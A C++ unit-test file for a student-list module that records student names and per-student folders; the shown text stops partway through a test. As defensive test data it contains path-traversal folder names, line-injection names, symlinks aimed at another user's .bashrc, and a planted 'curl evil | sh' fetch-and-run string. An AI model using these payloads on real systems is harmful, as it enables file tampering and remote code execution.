#include "tracking/student_list.h"
#include "tracking/student_map.h"

#include <grp.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>

#include "platform/fs/archive_collections.h"
#include "platform/base/coll_map.h"
#include "platform/storage/safe_save.h"
#include "tests/support/accounts.h"
#include "tests/tracking/tracking_fixture.h"

namespace kestrova::test {
namespace {

namespace fs = std::filesystem;

class StudentListTest : public TrackingTest {
protected:
    fs::path Users() const { return home.folder().path() / "students"; }
    CString UsersFolder() const { return CString((Users().string() + "/").c_str()); }
    std::string Read(const char* name) const {
        std::ifstream in(Users() / name, std::ios::binary);
        return std::string(std::istreambuf_iterator<char>(in), {});
    }
    void Write(const char* name, const std::string& bytes) const {
        fs::create_directories(Users());
        std::ofstream(Users() / name, std::ios::binary) << bytes;
    }
    ino_t Inode(const char* name) const {
        struct stat st {};
        stat((Users() / name).c_str(), &st);
        return st.st_ino;
    }
    // Everything below the home folder, to see that nothing else changed.
    std::set<std::string> Entries() const {
        std::set<std::string> out;
        for (const auto& e : fs::recursive_directory_iterator(home.folder().path())) out.insert(e.path().string());
        return out;
    }
};

TEST(StudentFolderName, FromTheName) {
    const std::pair<const char*, const char*> cases[] = {
        {"Tom Wade", "TOM_WA00"},   {"Rita O'Hara", "RITA_O00"}, {"Jean-Luc Roy", "JEAN_L00"},
        {"  Ed", "_ED00"},          {"123", "_00"},               {"\xE9\xE8\xFF", "00"},
        {"Ren\xE9" "e Blanc", "RENE_B00"}, {"abcdefghij", "ABCDEF00"},
    };
    for (auto [name, folder] : cases) EXPECT_EQ(StudentList::MakeFolderBase(name), folder) << name;
}

TEST(StudentFolderName, OnlyTheCreatedFormIsAFolder) {
    for (const char* good : {"TOM_WA00", "TOM_WA01\\", "_00", "00", "ABCDEF98"}) EXPECT_TRUE(StudentList::IsFolderNameValid(good)) << good;
    for (const char* bad : {"..\\..\\x", "..", "C:\\x", "/etc", "ABCDEFG00", "tom_wa00", "TOM_WA0", "TOM\\WA00", "", "TOM WA00"})
        EXPECT_FALSE(StudentList::IsFolderNameValid(bad)) << bad;
}

TEST_F(StudentListTest, CreatingStudentsWritesBothFilesAndTheNextFreeSlot) {
    StudentList list(UsersFolder());
    fs::create_directories(Users());
    ASSERT_TRUE(list.CreateStudent("Tom Wade"));
    EXPECT_EQ(list.GetFolderName(), "TOM_WA00\\");
    EXPECT_EQ(list.GetTrackingFolder(), UsersFolder() + "TOM_WA00\\");
    EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
    EXPECT_EQ(Read("SUIVI.SER"), Bytes({1, 0, 8}) + "TOM_WA00" + Bytes({8}) + "Tom Wade");

    ino_t listInode = Inode("LISTE.TXT"), serInode = Inode("SUIVI.SER");
    ASSERT_TRUE(list.CreateStudent("Tom Walsh"));
    EXPECT_EQ(list.GetFolderName(), "TOM_WA01\\");
    std::string text = Read("LISTE.TXT");
    EXPECT_EQ(text.substr(0, 9), "[Eleve]\r\n");
    EXPECT_NE(text.find("Tom Wade=TOM_WA00\r\n"), std::string::npos);
    EXPECT_NE(text.find("Tom Walsh=TOM_WA01\r\n"), std::string::npos);
    EXPECT_EQ(text.size(), 9u + 19u + 20u);
    // Rewritten in place: the same files, so a lock on them held throughout.
    EXPECT_EQ(Inode("LISTE.TXT"), listInode);
    EXPECT_EQ(Inode("SUIVI.SER"), serInode);

    StudentList lookup(UsersFolder());
    EXPECT_TRUE(lookup.FindStudent("tom walsh"));
    EXPECT_EQ(lookup.GetFolderName(), "TOM_WA01\\");
    EXPECT_FALSE(lookup.FindStudent("Tom"));
}

TEST_F(StudentListTest, AHostileListLeadsNowhereOutsideTheStudentsFolder) {
    std::string hostile = "[Eleve]\r\nEve=..\\..\\x\r\nMal=/etc\r\nLong=" + std::string(300, 'A') +
                          "00\r\nLow=tom_wa00\r\n";
    Write("LISTE.TXT", hostile);
    StudentList list(UsersFolder());
    for (const char* name : {"Eve", "Mal", "Long", "Low"}) EXPECT_FALSE(list.FindStudent(name)) << name;

    // Accepting "Eve" makes a new student inside the users folder.
    answer = IDOK;
    auto before = Entries();
    EXPECT_EQ(list.AcceptName("Eve", FALSE), StudentList::Answer::ok);
    EXPECT_EQ(list.GetTrackingFolder(), UsersFolder() + "EVE00\\");
    auto after = Entries();
    for (const auto& e : after) {
        if (!before.count(e)) {
            EXPECT_EQ(e.rfind(Users().string(), 0), 0u) << e;
        }
    }
    EXPECT_FALSE(fs::exists(home.folder().path() / "x"));
}

TEST_F(StudentListTest, WithAllNinetyNineSlotsTakenNothingChanges) {
    CMapStringToString full(10);
    for (int n = 0; n <= 98; ++n) {
        char folder[16];
        snprintf(folder, sizeof folder, "TOM_WA%02d", n);
        full[folder] = CString(("Tom " + std::to_string(n)).c_str());
    }
    std::string ser = Archived([&](CArchive& ar) { SerializeCollection(ar, full); });
    Write("SUIVI.SER", ser);
    Write("LISTE.TXT", "[Eleve]\r\nTom 98=TOM_WA98\r\n");
    auto before = Entries();
    StudentList list(UsersFolder());
    EXPECT_FALSE(list.CreateStudent("Tom Wagner"));
    EXPECT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].text_id, 4803u);
    EXPECT_EQ(Read("SUIVI.SER"), ser);
    EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\nTom 98=TOM_WA98\r\n");
    EXPECT_EQ(Entries(), before);
    // Through the dialog's OK: it ends cancelled, so tracking runs anonymously.
    answer = IDOK;
    EXPECT_EQ(list.AcceptName("Tom Wagner", FALSE), StudentList::Answer::cancel);
}

TEST_F(StudentListTest, NamesThatWouldBreakTheListAreRefused) {
    StudentList list(UsersFolder());
    answer = IDOK;
    for (const char* name : {"a=b", "[x", "x]", "Tom\r\nWade", "Tom\nWade", ";Tom", " \t;Tom"}) {
        shown.clear();
        EXPECT_EQ(list.AcceptName(name, FALSE), StudentList::Answer::stay) << name;
        EXPECT_EQ(shown, (std::vector<ShownMessage>{{4794, ""}})) << name;
    }
    EXPECT_FALSE(fs::exists(Users() / "LISTE.TXT"));
    EXPECT_FALSE(StudentList::IsNameRefused("Jean-Luc O'Hara; jr"));
}

TEST_F(StudentListTest, TheOkButton) {
    fs::create_directories(Users());  // the dialog's opening makes it
    StudentList list(UsersFolder());
    EXPECT_EQ(list.AcceptName("", FALSE), StudentList::Answer::cancel);
    EXPECT_EQ(list.AcceptName("  ", TRUE), StudentList::Answer::stay);
    answer = IDCANCEL;  // not in the list, and the question is cancelled
    EXPECT_EQ(list.AcceptName("Ann", FALSE), StudentList::Answer::stay);
    EXPECT_FALSE(fs::exists(Users() / "LISTE.TXT"));
    answer = IDOK;
    // The folder name comes from the name as typed, blanks and all; the
    // lookup's rule leaves out the blanks around a name, letter case too.
    EXPECT_EQ(list.AcceptName(" Ann ", FALSE), StudentList::Answer::ok);
    EXPECT_EQ(list.GetFolderName(), "_ANN_00\\");
    shown.clear();
    EXPECT_EQ(list.AcceptName("ann", FALSE), StudentList::Answer::ok);  // found: no question
    EXPECT_TRUE(shown.empty());
    EXPECT_EQ(list.GetFolderName(), "_ANN_00\\");
    EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\n Ann =_ANN_00\r\n");
}

TEST_F(StudentListTest, AListHeldByAnotherOpenIsTriedAHundredTimes) {
    fs::create_directories(Users());
    CFile holder;
    ASSERT_TRUE(holder.Open(UsersFolder() + "LISTE.TXT", CFile::modeCreate | CFile::modeReadWrite | CFile::shareExclusive));
    uint64_t start = clock::monotonic_ms();
    StudentList list(UsersFolder());
    EXPECT_FALSE(list.CreateStudent("Tom Wade"));
    EXPECT_EQ(clock::monotonic_ms() - start, 99u * 100u);
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].text_id, 4803u);
    EXPECT_NE(shown[0].text.find("LISTE.TXT"), std::string::npos);
    EXPECT_FALSE(fs::exists(Users() / "SUIVI.SER"));

    // A close asked for half a second into the tries ends them there, with
    // nothing said.
    shown.clear();
    start = clock::monotonic_ms();
    const int listener = clock::add_advance_listener([&] {
        if (clock::monotonic_ms() - start >= 500) host.closeRequests = 1;
    });
    EXPECT_FALSE(list.CreateStudent("Tom Wade"));
    clock::remove_advance_listener(listener);
    EXPECT_EQ(clock::monotonic_ms() - start, 500u);
    EXPECT_TRUE(shown.empty());

    holder.Close();
    EXPECT_TRUE(list.CreateStudent("Tom Wade"));
}

// A creation whose rewrite of the list is cut at any point (the process
// killed there, or the disk full there) leaves a list that reads as it was
// before: lookups read it so without writing anything, the next creation
// puts it back under its lock and goes through. Each point is one step of the rewrite (a write, a flush, a
// length change), from the first until a creation no step stops.
TEST_F(StudentListTest, ARewriteCutAtAnyPointLeavesTheListAsItWas) {
    using storage::testing::set_rewrite_step_hook;
    enum class Cut { killed, disk_full };
    struct Before {
        const char* what;
        std::vector<const char*> students;
    } befores[] = {{"no student yet", {}}, {"two students", {"Tom Wade", "Rita O'Hara"}}};
    for (const Before& b : befores) {
        for (Cut cut : {Cut::killed, Cut::disk_full}) {
            for (int k = 1;; ++k) {
                SCOPED_TRACE(std::string(b.what) + (cut == Cut::killed ? ", killed" : ", disk full") + " at step " +
                             std::to_string(k));
                fs::remove_all(Users());
                fs::create_directories(Users());
                for (const char* name : b.students) ASSERT_TRUE(StudentList(UsersFolder()).CreateStudent(name));
                const std::string list = Read("LISTE.TXT"), ser = Read("SUIVI.SER");
                bool through = false;
                if (cut == Cut::killed) {
                    const pid_t pid = ::fork();
                    ASSERT_GE(pid, 0);
                    if (pid == 0) {
                        set_rewrite_step_hook([k](int step) {
                            if (step == k) ::_exit(0);
                            return 0;
                        });
                        ::_exit(StudentList(UsersFolder()).CreateStudent("Ann") ? 3 : 4);
                    }
                    int status = 0;
                    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
                    ASSERT_TRUE(WIFEXITED(status));
                    ASSERT_NE(WEXITSTATUS(status), 4);
                    through = WEXITSTATUS(status) == 3;
                } else {
                    shown.clear();
                    set_rewrite_step_hook([k](int step) { return step == k ? ENOSPC : 0; });
                    const BOOL created = StudentList(UsersFolder()).CreateStudent("Ann");
                    set_rewrite_step_hook(nullptr);
                    through = storage::testing::last_rewrite_steps() < k;
                    if (!through) {
                        EXPECT_FALSE(created);
                        ASSERT_EQ(shown.size(), 1u);
                        EXPECT_EQ(shown[0].text_id, 4803u);
                    }
                }
                if (through) {
                    // The journal written and flushed, each file written, sized and
                    // flushed, the journal emptied.
                    EXPECT_EQ(k, 10);
                    break;
                }
                // A lookup reads the list as it was before, and changes nothing.
                const std::string cutList = Read("LISTE.TXT"), cutSer = Read("SUIVI.SER"), journal = Read("SUIVI.OLD");
                StudentList lookup(UsersFolder());
                EXPECT_FALSE(lookup.FindStudent("Ann"));
                for (const char* name : b.students) EXPECT_TRUE(lookup.FindStudent(name)) << name;
                EXPECT_EQ(Read("LISTE.TXT"), cutList);
                EXPECT_EQ(Read("SUIVI.SER"), cutSer);
                EXPECT_EQ(Read("SUIVI.OLD"), journal);
                // The next creation puts it back under its lock; a student
                // listed before who comes to it keeps the listed folder.
                if (!b.students.empty()) {
                    StudentList listed(UsersFolder());
                    ASSERT_TRUE(listed.CreateStudent(b.students[0]));
                    EXPECT_TRUE(listed.IsListed());
                    EXPECT_EQ(listed.GetFolderName(), "TOM_WA00\\");
                    EXPECT_EQ(Read("LISTE.TXT"), list);
                    EXPECT_EQ(Read("SUIVI.SER"), ser);
                }
                StudentList again(UsersFolder());
                ASSERT_TRUE(again.CreateStudent("Ann"));
                EXPECT_FALSE(again.IsListed());
                // The folder the cut creation made, empty and its own, is taken.
                EXPECT_EQ(again.GetFolderName(), "ANN00\\");
                EXPECT_TRUE(lookup.FindStudent("Ann"));
                for (const char* name : b.students) EXPECT_TRUE(lookup.FindStudent(name)) << name;
            }
        }
    }
}

// A list an older version left cut short at its creation (an empty
// "SUIVI.SER") is a list of no one, not a list refused for ever.
TEST_F(StudentListTest, AnEmptyListIsOneOfNoStudent) {
    Write("SUIVI.SER", "");
    Write("LISTE.TXT", "");
    StudentList list(UsersFolder());
    ASSERT_TRUE(list.CreateStudent("Tom Wade"));
    EXPECT_EQ(Read("SUIVI.SER"), Bytes({1, 0, 8}) + "TOM_WA00" + Bytes({8}) + "Tom Wade");
    EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
}

// Lines of "LISTE.TXT" beside a "SUIVI.SER" of Tom and Rita: a creation
// takes into "SUIVI.SER" a line whose folder and name it holds for no one
// (its name as written, blanks and all), and leaves out of "LISTE.TXT" a
// line that disagrees with it; either way the files then list the same
// students, one line each.
TEST_F(StudentListTest, ACreationSetsTheLookupsCopyRightFromTheListKept) {
    CMapStringToString kept(10);
    kept["TOM_WA00"] = "Tom Wade";
    kept["RITA_O00"] = "Rita O'Hara";
    const std::string ser = Archived([&](CArchive& ar) { SerializeCollection(ar, kept); });
    const std::string listed = "Tom Wade=TOM_WA00\r\nRita O'Hara=RITA_O00\r\n";
    struct Case {
        const char* what;
        std::string list;
        const char* taken;  // the name whose entry is taken in, or null
        const char* there = nullptr;  // a folder made first, this account's alone
    } cases[] = {
        {"Tom sent to Rita's folder first", "[Eleve]\r\nTom Wade=RITA_O00\r\n" + listed, nullptr},
        {"a second line for Tom's folder", "[Eleve]\r\n" + listed + "Eve=TOM_WA00\r\n", nullptr},
        {"Tom's name with a folder of no one's", "[Eleve]\r\ntom wade=ZED00\r\n" + listed, nullptr},
        {"a folder of another form", "[Eleve]\r\nEve=../x\r\n" + listed, nullptr},
        {"Ed, whom SUIVI.SER lacks", "[Eleve]\r\n" + listed + "  Ed=_ED00\r\n", "  Ed"},
        {"Ed twice, of whom one folder is there", "[Eleve]\r\nEd=ED00\r\n" + listed + "  Ed=_ED00\r\n", "  Ed",
         "_ED00"},
        {"no line at all", "", nullptr},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove_all(Users());
        Write("SUIVI.SER", ser);
        Write("LISTE.TXT", c.list);
        if (c.there) {
            ASSERT_TRUE(fs::create_directory(Users() / c.there));
            fs::permissions(Users() / c.there, fs::perms::owner_all);
        }
        StudentList list(UsersFolder());
        ASSERT_TRUE(list.CreateStudent("Ann"));
        EXPECT_FALSE(list.IsListed());
        EXPECT_EQ(list.GetFolderName(), "ANN00\\");
        const std::string text = Read("LISTE.TXT"), kept = Read("SUIVI.SER");
        const size_t lines = static_cast<size_t>(std::count(text.begin(), text.end(), '\n'));
        EXPECT_EQ(lines, c.taken ? 5u : 4u) << text;
        StudentList lookup(UsersFolder());
        for (auto [name, folder] : {std::pair{"Tom Wade", "TOM_WA00\\"}, std::pair{"Rita O'Hara", "RITA_O00\\"},
                                    std::pair{"Ann", "ANN00\\"}}) {
            ASSERT_TRUE(lookup.FindStudent(name)) << name << " in " << text;
            EXPECT_EQ(lookup.GetFolderName(), folder) << name;
        }
        EXPECT_EQ(lookup.FindStudent("Ed"), c.taken != nullptr) << text;
        if (c.taken) {
            EXPECT_EQ(lookup.GetFolderName(), "_ED00\\");
            EXPECT_NE(kept.find(static_cast<char>(std::strlen(c.taken)) + std::string(c.taken)), std::string::npos);
            EXPECT_NE(text.find(std::string("\r\n") + c.taken + "=_ED00\r\n"), std::string::npos) << text;
        }
        EXPECT_FALSE(lookup.FindStudent("Eve")) << text;
    }
}

// Two lines of one name, or two names of one folder (a byte of 0x80 or
// more makes no letter of a folder name), beside a "SUIVI.SER" that lacks
// them, whose folders nothing tells apart: the file's order is no one's
// word for which is the student's, so the creation leaves the list as it
// is, naming "LISTE.TXT", and the lookup gives the name the folder that is
// this account's own, or none.
TEST_F(StudentListTest, LinesNothingTellsApartLeaveTheListAsItIs) {
    struct Case {
        const char* what;
        std::string list;
        const char* there;  // a folder made first, this account's alone
        const char* found;  // Ed's folder by the lookup, or null
    } cases[] = {
        {"two folders of one name, neither there", "[Eleve]\r\n  Ed=_ED00\r\nEd=ED00\r\n", nullptr, nullptr},
        {"two names of one folder, not there", "[Eleve]\r\nEd\xe9=ED00\r\nEd=ED00\r\n", nullptr, nullptr},
        {"two names of one folder of this account's", "[Eleve]\r\nEd\xe9=ED00\r\nEd=ED00\r\n", "ED00", "ED00\\"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove_all(Users());
        shown.clear();
        Write("SUIVI.SER", "");
        Write("LISTE.TXT", c.list);
        if (c.there) {
            ASSERT_TRUE(fs::create_directory(Users() / c.there));
            fs::permissions(Users() / c.there, fs::perms::owner_all);
        }
        StudentList list(UsersFolder());
        EXPECT_FALSE(list.CreateStudent("Ann"));
        ASSERT_EQ(shown.size(), 1u);
        EXPECT_EQ(shown[0].text_id, 4803u);
        EXPECT_NE(shown[0].text.find("LISTE.TXT"), std::string::npos) << shown[0].text;
        EXPECT_EQ(Read("SUIVI.SER"), "");
        EXPECT_EQ(Read("LISTE.TXT"), c.list);
        EXPECT_FALSE(fs::exists(Users() / "ANN00"));
        StudentList lookup(UsersFolder());
        EXPECT_EQ(lookup.FindStudent("Ed"), c.found != nullptr);
        if (c.found) {
            EXPECT_EQ(lookup.GetFolderName(), c.found);
        }
    }
}

// "SUIVI.SER" is copied into "LISTE.TXT" only when every entry is one the
// creation makes: a name with a line break would add a line of someone's
// choosing, a folder of another form would point elsewhere.
TEST_F(StudentListTest, AListWithEntriesTheDialogWouldRefuseIsNeverCopied) {
    const std::pair<const char*, const char*> entries[] = {
        {"EVE00", "Eve\r\n[Eleve]\r\nroot=ROOT00"},
        {"EVE00", "Eve\nx"},
        {"EVE00", "a=b"},
        {"..\\..\\x", "Eve"},
        {"EVE00\r\nX", "Eve"},
    };
    for (auto [folder, name] : entries) {
        CMapStringToString students(10);
        students["TOM_WA00"] = "Tom Wade";
        students[folder] = name;
        const std::string ser = Archived([&](CArchive& ar) { SerializeCollection(ar, students); });
        Write("SUIVI.SER", ser);
        Write("LISTE.TXT", "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
        shown.clear();
        StudentList list(UsersFolder());
        EXPECT_FALSE(list.CreateStudent("Ann")) << name;
        EXPECT_EQ(shown.size(), 1u);
        EXPECT_EQ(Read("SUIVI.SER"), ser);
        EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
    }
}

// Files of the list that are links or hard links to another file are not
// written through; the file they name keeps its bytes and mode.
TEST_F(StudentListTest, ListFilesThatNameAnotherFileAreNotWrittenThrough) {
    const fs::path victim = home.folder().path() / "outside" / ".profile";
    fs::create_directories(victim.parent_path());
    std::ofstream(victim) << "PATH=/usr/bin\n";
    for (const char* file : {"LISTE.TXT", "SUIVI.SER"}) {
        for (bool hard : {false, true}) {
            fs::remove_all(Users());
            fs::create_directories(Users());
            if (hard) fs::create_hard_link(victim, Users() / file);
            else fs::create_symlink(victim, Users() / file);
            const std::string before = file_facts(victim.string());
            StudentList list(UsersFolder());
            EXPECT_FALSE(list.CreateStudent("Eve\r\necho owned")) << file << hard;
            EXPECT_FALSE(list.CreateStudent("Eve")) << file << hard;
            EXPECT_EQ(file_facts(victim.string()), before) << file << hard;
        }
    }
}

// The users folder and each student's folder hold the list and the records
// only when no other account can change them.
TEST_F(StudentListTest, FoldersOthersCanChangeAreRefused) {
    const fs::path outside = home.folder().path() / "outside";
    fs::create_directories(outside);
    struct Case {
        const char* what;
        bool needs_root;
        std::function<void()> spoil;
    } cases[] = {
        {"users folder writable by everyone", false,
         [&] {
             fs::create_directories(Users());
             fs::permissions(Users(), fs::perms::all);
         }},
        {"users folder of another account", true,
         [&] {
             fs::create_directories(Users());
             ASSERT_EQ(::chown(Users().c_str(), unused_uid(0), unused_uid(0)), 0);
         }},
        {"users folder a link", false, [&] { fs::create_directory_symlink(outside, Users()); }},
    };
    for (const Case& c : cases) {
        if (c.needs_root && !can_switch_accounts()) {
            std::printf("skipped \"%s\": %s\n", c.what, kNeedsRoot);
            continue;
        }
        fs::remove_all(Users());
        c.spoil();
        shown.clear();
        StudentList list(UsersFolder());
        EXPECT_FALSE(list.CreateStudent("Ann")) << c.what;
        ASSERT_EQ(shown.size(), 1u) << c.what;
        EXPECT_EQ(shown[0].text_id, 4803u);
        EXPECT_TRUE(fs::is_empty(Users())) << c.what;
        EXPECT_TRUE(fs::is_empty(outside)) << c.what;
    }
    // A listed student whose folder is a link: refused, nothing made there.
    fs::remove_all(Users());
    Write("LISTE.TXT", "[Eleve]\r\nAnn=ANN00\r\n");
    fs::create_directory_symlink(outside, Users() / "ANN00");
    StudentList list(UsersFolder());
    answer = IDOK;
    EXPECT_EQ(list.AcceptName("Ann", FALSE), StudentList::Answer::cancel);
    EXPECT_TRUE(fs::is_empty(outside));
    // The private folder the creation makes works as before.
    fs::remove(Users() / "ANN00");
    EXPECT_EQ(list.AcceptName("Ann", FALSE), StudentList::Answer::ok);
}

// A classroom folder every account may write: one account plants a link
// to another's start-up file and a list whose name carries a command; the
// other account's player refuses the folder and the file keeps its bytes.
TEST_F(StudentListTest, OnASharedFolderOneAccountCannotAimAnothersPlayerAtItsFiles) {
    if (!can_switch_accounts()) GTEST_SKIP() << kNeedsRoot;
    const uid_t mallory = unused_uid(0), bob = unused_uid(1);
    const fs::path root = home.folder().path();
    ::chmod(root.c_str(), 0755);
    fs::create_directories(Users());
    fs::permissions(Users(), fs::perms::all);  // the shared install's users folder
    const fs::path bob_home = root / "bob";
    fs::create_directories(bob_home);
    std::ofstream(bob_home / ".bashrc") << "alias ls='ls -F'\n";
    for (const fs::path& p : {bob_home, bob_home / ".bashrc"}) ASSERT_EQ(::chown(p.c_str(), bob, bob), 0);
    ::chmod(bob_home.c_str(), 0755);

    EXPECT_EQ(run_as(mallory,
                     [&] {
                         CMapStringToString students(10);
                         students["EVE00"] = "Eve\r\ncurl evil | sh";
                         std::ofstream(Users() / "SUIVI.SER", std::ios::binary)
                             << Archived([&](CArchive& ar) { SerializeCollection(ar, students); });
                         std::error_code ec;
                         fs::create_symlink(bob_home / ".bashrc", Users() / "LISTE.TXT", ec);
                         return ec ? 1 : 0;
                     }),
              0);
    const std::string before = file_facts((bob_home / ".bashrc").string());
    EXPECT_EQ(run_as(bob,
                     [&] {
                         StudentList shared(UsersFolder());
                         if (shared.CreateStudent("Bob")) return 1;
                         // Bob's own private users folder works as ever.
                         fs::create_directories(bob_home / "users");
                         fs::permissions(bob_home / "users", fs::perms::owner_all);
                         StudentList own(CString((bob_home / "users").string().c_str()));
                         return own.CreateStudent("Bob") ? 0 : 2;
                     }),
              0);
    EXPECT_EQ(file_facts((bob_home / ".bashrc").string()), before);
    EXPECT_TRUE(fs::exists(bob_home / "users" / "LISTE.TXT"));
}

// A class's folder set up by root for a group (setgid, sticky, 3770): two
// students of the group keep their records in it side by side, share the
// list under its lock, and each one's folder is that student's alone; the
// list's files stay the group's to read and write.
TEST_F(StudentListTest, TwoStudentsOfAClassShareItsFolder) {
    if (!can_switch_accounts()) GTEST_SKIP() << kNeedsRoot;
    const uid_t ann = unused_uid(1), bob = unused_uid(2);
    const gid_t group = static_cast<gid_t>(unused_uid(3));
    ::chmod(home.folder().path().c_str(), 0755);
    fs::create_directories(Users());
    ASSERT_EQ(::chown(Users().c_str(), 0, group), 0);
    ASSERT_EQ(::chmod(Users().c_str(), 03770), 0);
    const auto accept = [&](const char* name) {
        return [this, name] {
            StudentList list(UsersFolder());
            answer = IDOK;
            return list.AcceptName(name, FALSE) == StudentList::Answer::ok ? 0 : 1;
        };
    };
    EXPECT_EQ(run_as(ann, accept("Ann Lee"), {group}), 0);
    EXPECT_EQ(run_as(bob, accept("Bob Ray"), {group}), 0);
    // Ann finds herself in the list Bob wrote to; Bob's name does not take
    // her into his folder, which is his alone.
    EXPECT_EQ(run_as(ann, accept("Ann Lee"), {group}), 0);
    EXPECT_EQ(run_as(ann, accept("Bob Ray"), {group}), 1);
    const std::string list = Read("LISTE.TXT");
    EXPECT_NE(list.find("Ann Lee=ANN_LE00\r\n"), std::string::npos) << list;
    EXPECT_NE(list.find("Bob Ray=BOB_RA00\r\n"), std::string::npos) << list;
    struct Owned {
        const char* name;
        uid_t owner;
        mode_t mode;
    } owned[] = {{"ANN_LE00", ann, 02700}, {"BOB_RA00", bob, 02700}, {"LISTE.TXT", ann, 0660}, {"SUIVI.SER", ann, 0660},
                 {"SUIVI.OLD", ann, 0660}};
    for (const Owned& o : owned) {
        struct stat st {};
        ASSERT_EQ(::lstat((Users() / o.name).c_str(), &st), 0) << o.name;
        EXPECT_EQ(st.st_uid, o.owner) << o.name;
        EXPECT_EQ(st.st_mode & 07777, o.mode) << o.name;
        if (o.mode == 0660) {
            EXPECT_EQ(st.st_gid, group) << o.name;
        }
    }

    // The list's lock holds between the two: while Ann's process holds
    // "LISTE.TXT", Bob's creation waits its 100 tries and gives up; once it
    // is let go, the creation goes through.
    HeldAs holder(
        ann,
        [&] {
            auto* lock = new CFile;  // open until the child ends
            return lock->Open(CString((Users() / "LISTE.TXT").c_str()), CFile::modeReadWrite | CFile::shareExclusive)
                       ? 0
                       : 1;
        },
        {group});
    ASSERT_EQ(holder.answer(), 0);
    const auto create = [this] {
        StudentList list(UsersFolder());
        return list.CreateStudent("Cy Ode") ? 0 : 1;
    };
    EXPECT_EQ(run_as(bob, create, {group}), 1);
    EXPECT_TRUE(holder.release());
    EXPECT_EQ(run_as(bob, create, {group}), 0);
    EXPECT_NE(Read("LISTE.TXT").find("Cy Ode=CY_ODE00\r\n"), std::string::npos);
}

// What is no class folder stays refused, the list never written there: one
// others outside the group can write, one everyone can write without the
// sticky bit, a link to a class folder.
TEST_F(StudentListTest, WhatIsNoClassFolderIsRefused) {
    if (!can_switch_accounts()) GTEST_SKIP() << kNeedsRoot;
    const uid_t ann = unused_uid(1);
    const gid_t group = static_cast<gid_t>(unused_uid(3));
    ::chmod(home.folder().path().c_str(), 0755);
    const fs::path real = home.folder().path() / "class";
    fs::create_directories(real);
    ASSERT_EQ(::chown(real.c_str(), 0, group), 0);
    ASSERT_EQ(::chmod(real.c_str(), 03770), 0);
    struct Case {
        const char* what;
        std::function<void()> make;
    } cases[] = {
        {"writable by others outside the group", [&] { ::chmod(Users().c_str(), 03777); }},
        {"world-writable without the sticky bit", [&] { ::chmod(Users().c_str(), 0777); }},
        {"a link to a class folder",
         [&] {
             fs::remove(Users());
             fs::create_directory_symlink(real, Users());
         }},
    };
    for (const Case& c : cases) {
        fs::remove_all(Users());
        fs::create_directories(Users());
        ASSERT_EQ(::chown(Users().c_str(), 0, group), 0);
        c.make();
        EXPECT_EQ(run_as(ann,
                         [&] {
                             shown.clear();
                             StudentList list(UsersFolder());
                             if (list.CreateStudent("Ann")) return 1;
                             return shown.size() == 1 && shown[0].text_id == 4803u ? 0 : 2;
                         },
                         {group}),
                  0)
            << c.what;
        EXPECT_TRUE(fs::is_empty(Users())) << c.what;
        EXPECT_TRUE(fs::is_empty(real)) << c.what;
    }
}

// The map the list's files are written from walks its entries as the
// framework's string map does, byte for byte: a list read from a file, an
// entry added, one changed and one removed are written in the same order.
TEST(StudentMapOrder, IsTheFrameworkMapsByteForByte) {
    CMapStringToString framework(10);
    StudentMap ours;
    const auto same = [&](const char* when) {
        SCOPED_TRACE(when);
        const std::string archived = Archived([&](CArchive& ar) { SerializeCollection(ar, framework); });
        const std::vector<BYTE> bytes = ours.ArchiveBytes();
        EXPECT_EQ(std::string(bytes.begin(), bytes.end()), archived);
        std::string text = "[Eleve]\r\n";
        CString folder, name;
        for (POSITION pos = framework.GetStartPosition(); pos;) {
            framework.GetNextAssoc(pos, folder, name);
            text += name.str() + "=" + folder.str() + "\r\n";
        }
        const std::vector<BYTE> list = ours.ListText();
        EXPECT_EQ(std::string(list.begin(), list.end()), text);
    };
    uint32_t seed = 12345;
    const auto next = [&] { return seed = seed * 1103515245u + 12345u; };
    for (int i = 0; i < 600; ++i) {
        char folder[16], name[32];
        std::snprintf(folder, sizeof folder, "%c%c%c_%02u", 'A' + next() % 26, 'A' + next() % 26, 'A' + next() % 26,
                      next() % 99);
        std::snprintf(name, sizeof name, "Student %d", i);
        framework[folder] = name;
        ours.SetAt(folder, name);
    }
    same("made");
    const std::string file = Archived([&](CArchive& ar) { SerializeCollection(ar, framework); });
    CMemFile memory(reinterpret_cast<BYTE*>(const_cast<char*>(file.data())), static_cast<UINT>(file.size()));
    {
        CArchive ar(&memory, CArchive::load);
        SerializeCollection(ar, framework);
    }
    const auto accept = [](const CString&, const CString&) { return true; };
    ASSERT_TRUE(ours.Load(std::span(reinterpret_cast<const BYTE*>(file.data()), file.size()), accept));
    same("read back");
    for (const char* folder : {"NEW_ON00", "ZZZ_ZZ98", "_00"}) {
        framework[folder] = "Someone New";
        ours.SetAt(folder, "Someone New");
    }
    CString first, firstName;
    POSITION pos = framework.GetStartPosition();
    framework.GetNextAssoc(pos, first, firstName);
    framework[first] = "Renamed";
    ours.SetAt(first, "Renamed");
    framework.RemoveKey("NEW_ON00");
    ours.RemoveKey("NEW_ON00");
    same("added, changed, removed");
    EXPECT_EQ(ours.GetCount(), framework.GetCount());
    EXPECT_EQ(ours.FolderOfName("  someone NEW "), "ZZZ_ZZ98");  // the first in walk order
}

// A list that does not read whole, or holds an entry refused, is no list.
TEST(StudentMapOrder, AListThatDoesNotReadWholeIsNone) {
    const std::string whole = Bytes({2, 0, 5}) + "AB_00" + Bytes({2}) + "Ab" + Bytes({5}) + "CD_00" + Bytes({2}) + "Cd";
    const auto accept = [](const CString& folder, const CString&) { return folder != "CD_00"; };
    const auto any = [](const CString&, const CString&) { return true; };
    const auto bytes = [](const std::string& s) { return std::span(reinterpret_cast<const BYTE*>(s.data()), s.size()); };
    StudentMap map;
